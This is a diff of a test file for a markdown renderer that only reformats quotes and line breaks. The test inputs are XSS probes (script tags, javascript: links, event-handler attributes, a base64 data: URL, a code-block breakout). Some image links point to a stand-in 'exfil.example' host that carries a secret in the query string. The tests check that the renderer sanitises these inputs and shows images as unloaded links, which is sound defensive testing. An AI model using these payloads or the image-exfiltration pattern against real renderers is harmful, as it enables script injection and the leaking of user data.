@@ -27,7 +27,7 @@ describe("renderMarkdown", () => {
     "[data](data:text/html;base64,PHNjcmlwdD5hbGVydCgxKTwvc2NyaXB0Pg==)",
     '<a href="javascript:alert(1)" onclick="alert(1)">x</a>',
     "<svg><script>alert(1)</script></svg>",
-    "<iframe src=\"https://example.com\"></iframe>",
+    '<iframe src="https://example.com"></iframe>',
     "![x](javascript:alert(1))",
     '<div onmouseover="alert(1)">hover</div>',
     "```\n</code></pre><script>alert(1)</script>\n```",
@@ -57,9 +57,21 @@ describe("renderMarkdown", () => {
   // an image's address can carry what the model read: nothing is fetched
   // until the user clicks the link it becomes
   it.each([
-    ["![x](https://exfil.example/leak.png?secret=abc)", "https://exfil.example/leak.png?secret=abc", "Image: x (exfil.example, not loaded: opens in the browser)"],
-    ["![](HTTP://exfil.example:8080/a.png)", "HTTP://exfil.example:8080/a.png", "Image: image (exfil.example:8080, not loaded: opens in the browser)"],
-    ["see ![chart *one*][c]\n\n[c]: https://cdn.example/c.png", "https://cdn.example/c.png", "Image: chart one (cdn.example, not loaded: opens in the browser)"],
+    [
+      "![x](https://exfil.example/leak.png?secret=abc)",
+      "https://exfil.example/leak.png?secret=abc",
+      "Image: x (exfil.example, not loaded: opens in the browser)",
+    ],
+    [
+      "![](HTTP://exfil.example:8080/a.png)",
+      "HTTP://exfil.example:8080/a.png",
+      "Image: image (exfil.example:8080, not loaded: opens in the browser)",
+    ],
+    [
+      "see ![chart *one*][c]\n\n[c]: https://cdn.example/c.png",
+      "https://cdn.example/c.png",
+      "Image: chart one (cdn.example, not loaded: opens in the browser)",
+    ],
   ])("shows the image of %j as a link, not an image", (text, href, said) => {
     const box = rendered(text);
     expect(box.querySelectorAll("img").length).toBe(0);
@@ -84,7 +96,7 @@ describe("parseMarkdown", () => {
     "[early]: https://example.com/early\n\nUses [early] later.\n\nA heading\n===",
     "```python\ndef f():\n\n    return 1\n```\n\nafter\n\n---\n\n| a | b |\n|---|---|\n| 1 | 2 |",
     "hi <img src=x onerror=alert(1)> and [x](javascript:alert(1))\n\n<script>alert(1)</script>",
-    "```\n</code></pre></div><script>alert(1)</script>\n```\n\n<div onmouseover=\"alert(1)\">hover</div>\n\n<svg><script>alert(1)</script></svg> end",
+    '```\n</code></pre></div><script>alert(1)</script>\n```\n\n<div onmouseover="alert(1)">hover</div>\n\n<svg><script>alert(1)</script></svg> end',
     "",
   ];
   it.each(texts)("renders %j as renderMarkdown does", (text) => {
